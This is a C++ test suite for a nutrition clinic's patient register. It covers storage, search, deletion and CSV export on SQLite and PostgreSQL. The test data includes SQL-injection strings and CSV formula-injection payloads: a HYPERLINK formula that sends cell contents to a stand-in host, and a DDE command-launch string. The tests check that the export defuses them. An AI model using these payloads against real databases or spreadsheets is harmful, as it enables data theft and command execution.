// The register's behaviour on every engine: round trips of every field, searching, ordering,
// deleting, refused saves that leave nothing behind, and the CSV export as Python's csv module
// reads it. Instantiated once per engine at the end of the file.
#include "postgres_place.h"
#include "register_fixture.h"
#include "search_key.h"

#include "pdf_tools.h"

#include <QJsonArray>
#include <QJsonDocument>
#include <QJsonObject>

#include <algorithm>
#include <random>
#include <string_view>
#include <vector>

using namespace Qt::StringLiterals;

namespace {

class RegisterStore : public testing::TestWithParam<RegisterEngineCase> {
protected:
    std::unique_ptr<RegisterPlace> Place = GetParam().NewPlace();
    std::unique_ptr<TPatientRegister> Register = Place->Open();

    TPatient Add(const QString& name, const QString& record = {}, bool female = true, QDate birth = {})
    {
        TPatient patient{0, name, female, birth, record};
        Register->AddPatient(patient);
        return patient;
    }

    QStringList Names(const QList<TPatient>& patients)
    {
        QStringList names;
        for (const TPatient& p : patients)
            names << p.Name;
        return names;
    }
};

const QDateTime Morning(QDate(2026, 3, 14), QTime(9, 26, 53, 589));

TEST_P(RegisterStore, EveryFieldComesBackAsSavedAfterReopening)
{
    struct Case {
        TPatient Patient;
        QString Notes;
        QString InternalNotes;  // the practitioner's own, kept apart from the notes that print
    };
    std::vector<Case> cases{
        {{0, QStringLiteral("José Pérez Ñúñez"), false, QDate(1980, 2, 29), QStringLiteral("H-001")},
         QStringLiteral("Primera línea\nSegunda: «comillas» y \"dobles\"; fin"),
         QStringLiteral("Sospecha de atracones;\nno comentarlo aún")},
        {{0, QStringLiteral("Łucja Kowalska"), true, QDate(), QString()}, QString(), QStringLiteral("Solo interna")},
        {{0, QStringLiteral("李小龙"), false, QDate(1940, 11, 27), QStringLiteral("李-7")}, QStringLiteral("李 😀"),
         QString()},
        {{0, QStringLiteral("Zoë 😀 O'Brien"), true, QDate(2001, 1, 1), QStringLiteral("'; DROP TABLE visits; --")},
         QStringLiteral("\n\nlínea tras dos vacías\n"), QStringLiteral("'); DELETE FROM visits; --")},
    };
    std::vector<TVisit> saved;
    for (std::size_t i = 0; i < cases.size(); ++i) {
        TVisit visit = SampleVisit(0, Morning.addDays(qint64(i)), 70.5 + double(i) / 7, cases[i].Notes);
        visit.InternalNotes = cases[i].InternalNotes;
        // Every other visit with a method, its choices and the measures; the rest with none of them.
        if (i % 2 == 1) {
            visit.Method = QStringLiteral("mifflin_st_jeor");
            visit.Pal = 1.55;
            visit.Goal = 1;
            visit.Adjustment = -500;
            visit.Waist = 84.5;
            visit.Hip = 101.25;
            visit.BodyFat = 28.5;
        }
        visit.DailyEnergy = 1850.0 + 1.0 / 3.0;
        if (i % 2 == 0) {
            Register->AddPatientWithVisit(cases[i].Patient, visit);
        } else {
            Register->AddPatient(cases[i].Patient);
            visit.PatientId = cases[i].Patient.Id;
            Register->AddVisit(visit);
        }
        EXPECT_NE(cases[i].Patient.Id, 0);
        EXPECT_EQ(visit.PatientId, cases[i].Patient.Id);
        EXPECT_NE(visit.Id, 0);
        saved.push_back(visit);
    }

    Register.reset();
    Register = Place->Open();
    for (std::size_t i = 0; i < cases.size(); ++i) {
        SCOPED_TRACE(cases[i].Patient.Name.toStdString());
        const std::optional<TPatient> patient = Register->Patient(cases[i].Patient.Id);
        ASSERT_TRUE(patient);
        ExpectSamePatient(*patient, cases[i].Patient);
        const std::optional<TVisit> visit = Register->Visit(saved[i].Id);
        ASSERT_TRUE(visit);
        ExpectSameVisit(*visit, saved[i]);
        const QList<TVisit> visits = Register->PatientVisits(cases[i].Patient.Id);
        ASSERT_EQ(visits.size(), 1);
        ExpectSameVisit(visits.front(), saved[i]);
    }
    EXPECT_FALSE(Register->Patient(987654));
    EXPECT_FALSE(Register->Visit(987654));
}

TEST_P(RegisterStore, SearchFindsWordBeginningsIgnoringAccentsCaseAndBlanksAndTakesWildcardsLiterally)
{
    // Names whose order is the same whether an engine sorts by code point or by a language's
    // collation.
    for (const char* name : {"José Arias", "Josefina Ruiz", "Łucja Kowalska", "李小龙", "Ana_Belén", "Berta 100%",
                             "Ángel Álvarez"})
        Add(QString::fromUtf8(name), name[0] == 'J' ? QStringLiteral("HC-%1").arg(qstrlen(name)) : QString());
    struct Case {
        const char* Typed;
        QStringList Expected;
    };
    const std::vector<Case> cases{
        {"jose", {"José Arias", "Josefina Ruiz"}},
        {"  JOSÉ   arías ", {"José Arias"}},
        {"angel alvarez", {"Ángel Álvarez"}},
        {"ŁUCJA", {"Łucja Kowalska"}},
        {"小", {"李小龙"}},        // Chinese has no blanks: any character begins a word
        {"arias jose", {"José Arias"}},
        {"rias", {}},              // letters inside a word are not its beginning
        {"hc-13", {"Josefina Ruiz"}},
        {"HC-1", {"José Arias", "Josefina Ruiz"}},
        {"a_b", {}},
        {"ana_b", {"Ana_Belén"}},
        {"belen", {"Ana_Belén"}},
        {"anabe", {"Ana_Belén"}},
        {"100%", {"Berta 100%"}},
        {"\\", {}},
        {"zz", {}},
        {"", {"Ana_Belén", "Ángel Álvarez", "Berta 100%", "José Arias", "Josefina Ruiz", "Łucja Kowalska", "李小龙"}},
    };
    for (const Case& c : cases) {
        SCOPED_TRACE(c.Typed);
        EXPECT_EQ(Names(Register->FindPatients(QString::fromUtf8(c.Typed))), c.Expected);
    }
    EXPECT_EQ(Names(Register->FindPatients(QString(), 2)),
              QStringList({QStringLiteral("Ana_Belén"), QStringLiteral("Ángel Álvarez")}));
}

TEST_P(RegisterStore, NamesAreStoredTrimmedAndComposedAndFoundAsTyped)
{
    struct Case {
        const char* Given;
        const char* Stored;
        const char* Typed;
    };
    const std::vector<Case> cases{
        {"  Łucja   Wiśniewska ", "Łucja Wiśniewska", "lucja wisniewska"},
        {"Ole Øre", "Ole Øre", "ore"},
        {"Hans Straße", "Hans Straße", "strasse"},
        {"Ayşe Yılmaz", "Ayşe Yılmaz", "yilmaz"},
        {"Ærø Œdipe", "Ærø Œdipe", "aero oedipe"},
        {"ﬁona", "ﬁona", "FIONA"},
        {"ＡＢＣ", "ＡＢＣ", "abc"},
        {"Ǆemal", "Ǆemal", "dzemal"},
        {"Ana Pen\u0303a", "Ana Pe\u00f1a", "peña"},
    };
    for (const Case& c : cases) {
        SCOPED_TRACE(c.Given);
        TPatient patient = Add(QString::fromUtf8(c.Given), QStringLiteral("  HC 1 "));
        EXPECT_EQ(patient.Name, QString::fromUtf8(c.Stored));
        const std::optional<TPatient> stored = Register->Patient(patient.Id);
        ASSERT_TRUE(stored);
        EXPECT_EQ(stored->Name, QString::fromUtf8(c.Stored));
        EXPECT_EQ(stored->RecordNumber, QStringLiteral("HC 1"));
        EXPECT_EQ(Names(Register->FindPatients(QString::fromUtf8(c.Typed))), QStringList{QString::fromUtf8(c.Stored)});
        Register->DeletePatient(patient.Id);
    }
}

// The search through the index against a scan of every patient written here: a typed word
// matches when it begins a word of the folded name, or the record number, one of its parts
// around the hyphen, or the record number without the hyphen. Same patients, same order.
TEST_P(RegisterStore, IndexedSearchFindsWhatAScanOfEveryPatientFinds)
{
    const QStringList first{u"José"_s, u"María"_s, u"Ana María"_s, u"Martín"_s, u"Lucía"_s, u"Íñigo"_s,
                            u"Mar"_s,  u"Ángel"_s, u"Marta"_s,     u"Jesús"_s,  u"Manuel"_s, u"Ana"_s};
    const QStringList surnames{u"García"_s, u"Martínez"_s, u"López"_s, u"Muñoz"_s, u"Álvarez"_s,
                               u"Marín"_s,  u"Gil"_s,      u"Peña"_s,  u"Sanz"_s,  u"Mármol"_s};
    std::mt19937 random(2026);
    struct Stored {
        qint64 Id;
        QString Name;
        QString Record;
    };
    std::vector<Stored> stored;
    for (int i = 0; i < 240; ++i) {
        const QString name = first[random() % first.size()] + u' ' + surnames[random() % surnames.size()] + u' ' +
                             surnames[random() % surnames.size()];
        const QString record = i % 4 == 0 ? QString() : u"HC-%1"_s.arg(random() % 3000, 5, 10, QLatin1Char('0'));
        stored.push_back({Add(name, record).Id, name, record});
    }
    const auto scan = [&](const QString& typed) {
        std::vector<std::pair<QString, qint64>> found;
        for (const Stored& patient : stored) {
            QStringList words = SearchKey(patient.Name).split(u' ');
            const QString record = SearchKey(patient.Record);
            if (!record.isEmpty())
                words << record << record.split(u'-') << QString(record).remove(u'-');
            const QStringList typedWords = SearchKey(typed).split(u' ', Qt::SkipEmptyParts);
            if (std::all_of(typedWords.cbegin(), typedWords.cend(), [&](const QString& t) {
                    return std::any_of(words.cbegin(), words.cend(), [&](const QString& w) { return w.startsWith(t); });
                }))
                found.emplace_back(SearchKey(patient.Name), patient.Id);
        }
        std::sort(found.begin(), found.end());
        QList<qint64> ids;
        for (const auto& f : found)
            ids.append(f.second);
        return ids;
    };
    const auto ids = [](const QList<TPatient>& patients) {
        QList<qint64> list;
        for (const TPatient& p : patients)
            list.append(p.Id);
        return list;
    };
    for (const char* typed : {"", "m", "ma", "mar", "MARÍ", "maria", "ana mar", "mar ana", "jose gar", "j g m",
                              "ñ", "pena", "peña mu", "a", "í", "hc", "hc-0", "hc-001", "hc001", "0", "002", "k",
                              "kz", "xyz", "garcia garcia", "martinez marin", "  LÓPEZ  "}) {
        SCOPED_TRACE(typed);
        const QString text = QString::fromUtf8(typed);
        const QList<qint64> expected = scan(text);
        EXPECT_EQ(ids(Register->FindPatients(text, 10000)), expected);
        EXPECT_EQ(ids(Register->FindPatients(text, 7)), expected.mid(0, 7));
    }
    // The table reaches past the limit, and the absent letters find nobody.
    EXPECT_GT(scan(u"ma"_s).size(), 100);
    EXPECT_TRUE(scan(u"k"_s).isEmpty());
}

// Two words each of which begins many names (more than the search counts as rare) are found by
// merging their index entries; a rare third word is started from. Every match, in list order.
TEST_P(RegisterStore, TwoCommonWordsFindEveryMatchInListOrder)
{
    for (int i = 0; i < 300; ++i)
        Add(u"Ana García %1"_s.arg(i, 3, 10, QLatin1Char('0')));
    for (int i = 0; i < 260; ++i) {
        Add(u"Ana Pérez %1"_s.arg(i, 3, 10, QLatin1Char('0')));
        Add(u"Eva García %1"_s.arg(i, 3, 10, QLatin1Char('0')));
    }
    const auto anaGarcia = [](int first, int count) {
        QStringList names;
        for (int i = first; i < first + count; ++i)
            names << u"Ana García %1"_s.arg(i, 3, 10, QLatin1Char('0'));
        return names;
    };
    struct Case {
        const char* Typed;
        int Limit;
        QStringList Expected;
    };
    for (const Case& c : {Case{"ana gar", 7, anaGarcia(0, 7)}, Case{"GAR ana", 10000, anaGarcia(0, 300)},
                          Case{"ana gar 01", 10000, anaGarcia(10, 10)}, Case{"eva per", 10, {}}}) {
        SCOPED_TRACE(c.Typed);
        EXPECT_EQ(Names(Register->FindPatients(QString::fromUtf8(c.Typed), c.Limit)), c.Expected);
    }
}

TEST_P(RegisterStore, PatientsNamedMatchesTheWholeNameOnlyAndFollowsRenames)
{
    const TPatient first = Add(QStringLiteral("María José Núñez"), QStringLiteral("1"));
    const TPatient second = Add(QStringLiteral("MARIA JOSE NUÑEZ"), QStringLiteral("2"), false);
    Add(QStringLiteral("María José Núñez Gil"));

    const QList<TPatient> named = Register->PatientsNamed(QStringLiteral("  maria  jose nuñez "));
    ASSERT_EQ(named.size(), 2);
    EXPECT_EQ(named[0].Id + named[1].Id, first.Id + second.Id);
    EXPECT_TRUE(Register->PatientsNamed(QStringLiteral("María José")).isEmpty());

    TPatient renamed = second;
    renamed.Name = QStringLiteral("Mario Jiménez");
    renamed.RecordNumber = QStringLiteral("X-9");
    renamed.BirthDate = QDate(1999, 12, 31);
    Register->UpdatePatient(renamed);
    EXPECT_EQ(Register->PatientsNamed(QStringLiteral("maria jose nunez")).size(), 1);
    EXPECT_EQ(Register->FindPatients(QStringLiteral("nuñez")).size(), 2);
    EXPECT_EQ(Register->FindPatients(QStringLiteral("mari")).size(), 3);
    EXPECT_EQ(Names(Register->FindPatients(QStringLiteral("jimenez"))), QStringList{renamed.Name});
    EXPECT_EQ(Names(Register->FindPatients(QStringLiteral("x-9"))), QStringList{renamed.Name});
    ExpectSamePatient(*Register->Patient(second.Id), renamed);

    renamed.Id = 987654;
    EXPECT_NE(RegisterFailure([&] { Register->UpdatePatient(renamed); }).find("No se pudo guardar el paciente"),
              std::string::npos);
}

TEST_P(RegisterStore, VisitsComeOldestFirstWithTheirSummaries)
{
    const TPatient patient = Add(QStringLiteral("Ana"));
    std::vector<qint64> ids;
    for (int day : {20, 3, 11}) {
        TVisit visit = SampleVisit(patient.Id, Morning.addDays(day), 60 + day, QString());
        visit.BmiClassText = QStringLiteral("clase %1").arg(day);
        ids.push_back(Register->AddVisit(visit));
    }
    const QList<TVisitSummary> visits = Register->Visits(patient.Id);
    ASSERT_EQ(visits.size(), 3);
    EXPECT_EQ(visits[0].Id, ids[1]);
    EXPECT_EQ(visits[1].Id, ids[2]);
    EXPECT_EQ(visits[2].Id, ids[0]);
    const TVisit expected = SampleVisit(patient.Id, Morning.addDays(3), 63, QString());
    EXPECT_EQ(visits[0].Moment, expected.Moment);
    EXPECT_EQ(visits[0].Weight, expected.Weight);
    EXPECT_EQ(visits[0].Bmi, expected.Bmi);
    EXPECT_EQ(visits[0].BmiClassText, QStringLiteral("clase 3"));
    EXPECT_EQ(visits[0].Thermogenesis, expected.Thermogenesis);
    const QList<TVisit> whole = Register->PatientVisits(patient.Id);
    ASSERT_EQ(whole.size(), 3);
    EXPECT_EQ(whole[2].Id, ids[0]);
}

TEST_P(RegisterStore, DeletingAVisitOrAPatientTakesOnlyWhatItShould)
{
    const TPatient ana = Add(QStringLiteral("Ana"));
    const TPatient eva = Add(QStringLiteral("Eva"));
    std::vector<qint64> anaVisits, evaVisits;
    for (int i = 0; i < 2; ++i) {
        TVisit a = SampleVisit(ana.Id, Morning.addDays(i), 60, QString());
        anaVisits.push_back(Register->AddVisit(a));
        TVisit e = SampleVisit(eva.Id, Morning.addDays(i), 70, QString());
        evaVisits.push_back(Register->AddVisit(e));
    }
    Register->DeleteVisit(anaVisits[0]);
    EXPECT_FALSE(Register->Visit(anaVisits[0]));
    EXPECT_EQ(Register->Visits(ana.Id).size(), 1);
    EXPECT_EQ(Register->Visits(eva.Id).size(), 2);

    Register->DeletePatient(ana.Id);
    EXPECT_FALSE(Register->Patient(ana.Id));
    EXPECT_FALSE(Register->Visit(anaVisits[1]));
    EXPECT_TRUE(Register->Visits(ana.Id).isEmpty());
    EXPECT_EQ(Register->Visits(eva.Id).size(), 2);
    EXPECT_EQ(Names(Register->FindPatients(QString())), QStringList{QStringLiteral("Eva")});
    EXPECT_TRUE(Register->FindPatients(QStringLiteral("ana")).isEmpty());
}

// A visit saved again is written over in place: every field, nothing added, the other visits and
// patients untouched; one deleted meanwhile, or given under another patient, is refused.
TEST_P(RegisterStore, UpdatingAVisitRewritesOnlyThatVisit)
{
    const TPatient ana = Add(QStringLiteral("Ana"));
    const TPatient eva = Add(QStringLiteral("Eva"));
    TVisit first = SampleVisit(ana.Id, Morning, 60, QStringLiteral("antes"));
    TVisit second = SampleVisit(ana.Id, Morning.addDays(7), 59, QString());
    TVisit evas = SampleVisit(eva.Id, Morning, 70, QString());
    Register->AddVisit(first);
    Register->AddVisit(second);
    Register->AddVisit(evas);

    TVisit corrected = first;
    corrected.Weight = 58.5;
    corrected.Notes = QStringLiteral("después: «corregido»");
    corrected.FatPercent = 30;
    corrected.BmiClassText = QStringLiteral("Peso normal");
    Register->UpdateVisit(corrected);
    const QList<TVisit> visits = Register->PatientVisits(ana.Id);
    ASSERT_EQ(visits.size(), 2);
    EXPECT_EQ(visits[0].Id, first.Id);
    EXPECT_EQ(visits[0].Moment, Morning);
    EXPECT_EQ(visits[0].Weight, 58.5);
    EXPECT_EQ(visits[0].Notes, QStringLiteral("después: «corregido»"));
    EXPECT_EQ(visits[0].FatPercent, 30);
    EXPECT_EQ(visits[0].BmiClassText, QStringLiteral("Peso normal"));
    EXPECT_EQ(visits[1].Weight, 59);
    EXPECT_EQ(Register->PatientVisits(eva.Id).at(0).Weight, 70);

    TVisit elsewhere = corrected;
    elsewhere.PatientId = eva.Id;
    EXPECT_NE(RegisterFailure([&] { Register->UpdateVisit(elsewhere); }).find("ya no está en el registro"),
              std::string::npos);
    Register->DeleteVisit(second.Id);
    EXPECT_NE(RegisterFailure([&] { Register->UpdateVisit(second); }).find("ya no está en el registro"),
              std::string::npos);
    EXPECT_EQ(Register->PatientVisits(ana.Id).size(), 1);
    EXPECT_EQ(Register->PatientVisits(eva.Id).at(0).Weight, 70);
}

TEST_P(RegisterStore, ARefusedSaveStoresNothing)
{
    TVisit orphan = SampleVisit(987654, Morning, 60, QString());
    EXPECT_NE(RegisterFailure([&] { Register->AddVisit(orphan); }).find("No se pudo guardar la visita: "),
              std::string::npos);
    EXPECT_EQ(orphan.Id, 0);

    // The patient and the visit go in one transaction: a visit that cannot be stored takes its
    // new patient with it.
    TPatient patient{0, QStringLiteral("Sin Fecha"), true, {}, {}};
    TVisit undated = SampleVisit(0, QDateTime(), 60, QString());
    EXPECT_NE(RegisterFailure([&] { Register->AddPatientWithVisit(patient, undated); }).find("No se pudo guardar la visita"),
              std::string::npos);
    EXPECT_EQ(patient.Id, 0);
    EXPECT_EQ(undated.Id, 0);
    EXPECT_TRUE(Register->FindPatients(QString()).isEmpty());
}

// The CSV export read back by Python's csv module, under the locale the export was made for.
TEST_P(RegisterStore, CsvReadsBackInPythonWithEveryCharacterAndNumberIntact)
{
    TPatient lucja{0, QStringLiteral("Łucja \"Łu\" Kowalska; 李, 😀"), true, QDate(1990, 5, 17), QStringLiteral("H;1,2")};
    TVisit first = SampleVisit(0, Morning, 58.25, QStringLiteral("Línea 1\nLínea \"2\"; sí, 李 😀"));
    first.InternalNotes = QStringLiteral("Interna: \"no\" imprimir;\nsegunda línea");
    Register->AddPatientWithVisit(lucja, first);
    TVisit second = SampleVisit(lucja.Id, Morning.addDays(30), 57.1, QString());
    second.Method = QStringLiteral("henry_oxford");
    second.Goal = 2;
    second.Adjustment = 300;
    second.Waist = 81.5;
    Register->AddVisit(second);
    const TPatient alone = Add(QStringLiteral("Ángel sin visitas"), {}, false);

    struct Case {
        const char* Environment;
        QLocale Locale;
        const char* Delimiter;
        const char* Weight;
    };
    for (const Case& c : {Case{"C", QLocale::c(), ",", "58.25"},
                          Case{"es_ES.UTF-8", QLocale(QLocale::Spanish, QLocale::Spain), ";", "58,25"}}) {
        SCOPED_TRACE(c.Environment);
        const QString file = QStringLiteral(ORVANTA_TEST_TMP "/register-%1-%2.csv")
                                 .arg(QString::fromStdString(GetParam().Name), QLatin1String(c.Environment));
        Register->ExportCsv(file, c.Locale);
        const ToolResult read = RunTool(std::string("LC_ALL=") + c.Environment + " python3 '" ORVANTA_SOURCE_DIR
                                        "/tests/register/read_csv.py' '" + file.toStdString() + "' '" + c.Delimiter + "'");
        ASSERT_EQ(read.ExitCode, 0) << read.Output;
        const QJsonObject json = QJsonDocument::fromJson(QByteArray::fromStdString(read.Output)).object();
        EXPECT_TRUE(json[QStringLiteral("bom")].toBool());
        EXPECT_TRUE(json[QStringLiteral("same")].toBool()) << "not minimal RFC 4180 with CRLF";
        const QJsonArray rows = json[QStringLiteral("rows")].toArray();
        ASSERT_EQ(rows.size(), 4);
        const QJsonArray header = rows[0].toArray();
        const auto cell = [&](int row, const char* heading) {
            for (int i = 0; i < header.size(); ++i)
                if (header[i].toString() == QString::fromUtf8(heading))
                    return rows[row].toArray()[i].toString();
            ADD_FAILURE() << "no column " << heading;
            return QString();
        };
        for (int row = 1; row < rows.size(); ++row)
            EXPECT_EQ(rows[row].toArray().size(), header.size());
        EXPECT_EQ(cell(1, "Nombre"), alone.Name);
        EXPECT_EQ(cell(1, "Peso (kg)"), QString());
        EXPECT_EQ(cell(2, "Nombre"), lucja.Name);
        EXPECT_EQ(cell(2, "Expediente"), lucja.RecordNumber);
        EXPECT_EQ(cell(2, "Sexo"), QStringLiteral("Mujer"));
        EXPECT_EQ(cell(2, "Sexo en la visita"), QStringLiteral("Hombre"));
        EXPECT_EQ(cell(2, "Fecha de nacimiento"), QStringLiteral("1990-05-17"));
        EXPECT_EQ(cell(2, "Fecha y hora"), QStringLiteral("2026-03-14 09:26:53"));
        EXPECT_EQ(cell(2, "Notas"), first.Notes);
        EXPECT_EQ(cell(2, "Notas internas"), QStringLiteral("Interna: \"no\" imprimir;\nsegunda línea"));
        EXPECT_EQ(cell(3, "Notas internas"), QString());
        EXPECT_EQ(cell(2, "Complexión"), QStringLiteral("Robusta"));
        EXPECT_EQ(cell(2, "Actividad física"), QStringLiteral("Muy activa"));
        EXPECT_EQ(cell(2, "Peso (kg)"), QLatin1String(c.Weight));
        // Every decimal of a computed result survives.
        EXPECT_EQ(cell(2, "IMC (kg/m²)").replace(u',', u'.').toDouble(), first.Bmi);
        EXPECT_EQ(cell(2, "Calorías diarias del método del programa, con termogénesis (kcal/día)")
                      .replace(u',', u'.')
                      .toDouble(),
                  first.Thermogenesis);
        EXPECT_EQ(cell(3, "Visita nº"), QString::number(second.Id));
        // The method's columns: empty where nothing was measured or set.
        EXPECT_EQ(cell(2, "Método"), QStringLiteral("programa"));
        EXPECT_EQ(cell(2, "Objetivo"), QStringLiteral("Mantener peso"));
        EXPECT_EQ(cell(2, "Cintura (cm)"), QString());
        EXPECT_EQ(cell(2, "PAL"), QString());
        EXPECT_EQ(cell(3, "Método"), QStringLiteral("henry_oxford"));
        EXPECT_EQ(cell(3, "Objetivo"), QStringLiteral("Ganar peso"));
        EXPECT_EQ(cell(3, "Ajuste (kcal/día)"), QStringLiteral("300"));
        EXPECT_EQ(cell(3, "Cintura (cm)"), c.Locale == QLocale::c() ? QStringLiteral("81.5") : QStringLiteral("81,5"));
    }

    const QString one = QStringLiteral(ORVANTA_TEST_TMP "/register-one-%1.csv").arg(QString::fromStdString(GetParam().Name));
    Register->ExportCsv(one, QLocale::c(), alone.Id);
    EXPECT_EQ(QString::fromStdString(ReadBytes(one.toStdString())).count(QStringLiteral("\r\n")), 2);
}

// The CSV's columns as a reader of the file sees them: the header names which energy each column
// holds; the program's own ideal weight and caloric chain are filled for its own method only (the
// session keeps them for every visit); every number as stored; one date format and classes
// capitalised alike.
TEST_P(RegisterStore, CsvChainColumnsAreTheProgramsOwnAndEveryNumberIsWhole)
{
    TPatient ana{0, QStringLiteral("Ana Peña"), true, QDate(1981, 4, 3), QStringLiteral("HC-7")};
    TVisit own = SampleVisit(0, Morning, 60.5, QString());
    Register->AddPatientWithVisit(ana, own);
    // Mifflin-St Jeor gave this visit's energy; the program's chain was kept beside it.
    TVisit mifflin = SampleVisit(ana.Id, Morning.addDays(28), 59.75, QString());
    mifflin.Method = QStringLiteral("mifflin_st_jeor");
    mifflin.Pal = 1.55;
    mifflin.DailyEnergy = 1495.35;
    mifflin.CaloricRequirementText = QStringLiteral("no aplica");
    mifflin.BmiClassText = QStringLiteral("sobrepeso");  // as a child's class is stored
    Register->AddVisit(mifflin);

    const QString file = QStringLiteral(ORVANTA_TEST_TMP "/register-chain-%1.csv").arg(QString::fromStdString(GetParam().Name));
    Register->ExportCsv(file, QLocale::c());
    const ToolResult read = RunTool("python3 '" ORVANTA_SOURCE_DIR "/tests/register/read_csv.py' '" + file.toStdString() +
                                    "' ','");
    ASSERT_EQ(read.ExitCode, 0) << read.Output;
    const QJsonArray rows = QJsonDocument::fromJson(QByteArray::fromStdString(read.Output)).object()[u"rows"_s].toArray();
    ASSERT_EQ(rows.size(), 3);
    QStringList header;
    for (const QJsonValue& heading : rows[0].toArray())
        header << heading.toString();
    EXPECT_EQ(header.join(u'|').toStdString(),
              "Paciente nº|Nombre|Expediente|Sexo|Fecha de nacimiento|Visita nº|Fecha y hora|Talla (cm)|Edad (años)|"
              "Horas de sueño|Peso (kg)|Sexo en la visita|Complexión|Actividad física|Carbohidratos (%)|"
              "Proteínas (%)|Grasas (%)|Notas|Notas internas|Peso ideal del método del programa (kg)|"
              "Requerimiento calórico del método del programa (kcal/día)|"
              "Valor basal del método del programa (kcal/día)|"
              "Valor con actividad del método del programa (kcal/día)|"
              "Calorías diarias del método del programa, con termogénesis (kcal/día)|"
              "Carbohidratos (g/día, de la energía diaria)|Proteínas (g/día, de la energía diaria)|"
              "Grasas (g/día, de la energía diaria)|IMC (kg/m²)|"
              "Peso ideal del método del programa (texto mostrado)|"
              "Requerimiento calórico del método del programa (texto mostrado)|"
              "Valor basal del método del programa (texto mostrado)|"
              "Valor con actividad del método del programa (texto mostrado)|"
              "Calorías diarias del método del programa (texto mostrado)|Carbohidratos (g/día, texto mostrado)|"
              "Proteínas (g/día, texto mostrado)|Grasas (g/día, texto mostrado)|IMC (texto mostrado)|"
              "Clasificación del IMC|Método|PAL|Objetivo|Ajuste (kcal/día)|Cintura (cm)|Cadera (cm)|"
              "Grasa corporal (%)|Energía diaria del método elegido, con el objetivo (kcal/día)|"
              "Talla medida (0 sin indicar, 1 acostado, 2 de pie)");
    const auto cell = [&](int row, const char* heading) {
        const qsizetype column = header.indexOf(QString::fromUtf8(heading));
        EXPECT_GE(column, 0) << heading;
        return rows[row].toArray()[column].toString().toStdString();
    };
    const char* chain[] = {"Peso ideal del método del programa (kg)",
                           "Requerimiento calórico del método del programa (kcal/día)",
                           "Valor basal del método del programa (kcal/día)",
                           "Valor con actividad del método del programa (kcal/día)",
                           "Calorías diarias del método del programa, con termogénesis (kcal/día)",
                           "Requerimiento calórico del método del programa (texto mostrado)"};
    // The program's own method: its chain, each number as the shortest text that reads back as the
    // stored double (Python's repr of each gives the same digits).
    const char* ownChain[] = {"63.333333333333336", "1900.6666666666667", "1850.1234567890124", "2405.1604938257165",
                              "2645.676543208288", "1900,67"};
    for (std::size_t i = 0; i < std::size(chain); ++i)
        EXPECT_EQ(cell(1, chain[i]), ownChain[i]) << chain[i];
    EXPECT_EQ(cell(1, "Energía diaria del método elegido, con el objetivo (kcal/día)"), "2645.676543208288");
    EXPECT_EQ(cell(1, "Carbohidratos (g/día, de la energía diaria)"), "363.7805246911396");
    EXPECT_EQ(cell(1, "Método"), "programa");
    EXPECT_EQ(cell(1, "PAL"), "");
    // Mifflin-St Jeor: the chain is empty; the energy is the method's own.
    for (const char* heading : chain)
        EXPECT_EQ(cell(2, heading), "") << heading;
    EXPECT_EQ(cell(2, "Energía diaria del método elegido, con el objetivo (kcal/día)"), "1495.35");
    EXPECT_EQ(cell(2, "Método"), "mifflin_st_jeor");
    EXPECT_EQ(cell(2, "PAL"), "1.55");
    EXPECT_EQ(cell(2, "Peso (kg)"), "59.75");
    // One date format, one capitalisation of classes.
    EXPECT_EQ(cell(2, "Fecha de nacimiento"), "1981-04-03");
    EXPECT_EQ(cell(2, "Fecha y hora"), "2026-04-11 09:26:53");
    EXPECT_EQ(cell(1, "Clasificación del IMC"), "Sobrepeso");
    EXPECT_EQ(cell(2, "Clasificación del IMC"), "Sobrepeso");
}

// A text a spreadsheet would run as a formula is written with a leading apostrophe; numbers,
// negative ones too, and other texts stay as they are.
TEST_P(RegisterStore, CsvTextsThatStartAFormulaAreWrittenAsText)
{
    struct Case {
        const char* Stored;
        const char* Exported;
        // Names and record numbers are stored trimmed, so a leading blank survives in the notes alone.
        bool NotesOnly = false;
    };
    const std::vector<Case> cases{
        {"=HYPERLINK(\"http://x.example/?d=\"&A1,\"Ver\")", "'=HYPERLINK(\"http://x.example/?d=\"&A1,\"Ver\")"},
        {"+cmd|'/C calc'!A0", "'+cmd|'/C calc'!A0"},
        {"-2+3", "'-2+3"},
        {"@SUMA(A1:A9)", "'@SUMA(A1:A9)"},
        {"\t=1+1", "'\t=1+1", true},
        {"\r=1+1", "'\r=1+1", true},
        {"-12", "-12"},
        {"-3,5", "-3,5"},
        {"+34", "+34"},
        {"-", "'-"},
        {" =1+1", " =1+1", true},
        {"Ana = Eva", "Ana = Eva"},
    };
    std::vector<qint64> visits;
    for (const Case& c : cases) {
        TPatient patient{0, QString::fromUtf8(c.Stored), true, {}, QString::fromUtf8(c.Stored)};
        TVisit visit = SampleVisit(0, Morning, 60, QString::fromUtf8(c.Stored));
        Register->AddPatientWithVisit(patient, visit);
        visits.push_back(patient.Id);
    }
    const QString file = QStringLiteral(ORVANTA_TEST_TMP "/register-formulas-%1.csv").arg(QString::fromStdString(GetParam().Name));
    for (std::size_t i = 0; i < cases.size(); ++i) {
        SCOPED_TRACE(cases[i].Stored);
        Register->ExportCsv(file, QLocale::c(), visits[i]);
        const ToolResult read = RunTool("python3 '" ORVANTA_SOURCE_DIR "/tests/register/read_csv.py' '" +
                                        file.toStdString() + "' ','");
        ASSERT_EQ(read.ExitCode, 0) << read.Output;
        const QJsonArray rows = QJsonDocument::fromJson(QByteArray::fromStdString(read.Output)).object()[QStringLiteral("rows")].toArray();
        ASSERT_EQ(rows.size(), 2);
        const QJsonArray header = rows[0].toArray();
        for (const char* heading : {"Nombre", "Expediente", "Notas"}) {
            if (cases[i].NotesOnly && std::string_view(heading) != "Notas")
                continue;
            const qsizetype column = header.toVariantList().indexOf(QString::fromUtf8(heading));
            ASSERT_GE(column, 0) << heading;
            EXPECT_EQ(rows[1].toArray()[column].toString().toStdString(), cases[i].Exported) << heading;
        }
    }
}

INSTANTIATE_TEST_SUITE_P(Sqlite, RegisterStore, testing::Values(SqliteEngineCase()), EngineCaseName);
INSTANTIATE_TEST_SUITE_P(Postgres, RegisterStore, testing::Values(PostgresEngineCase()), EngineCaseName);

} // namespace
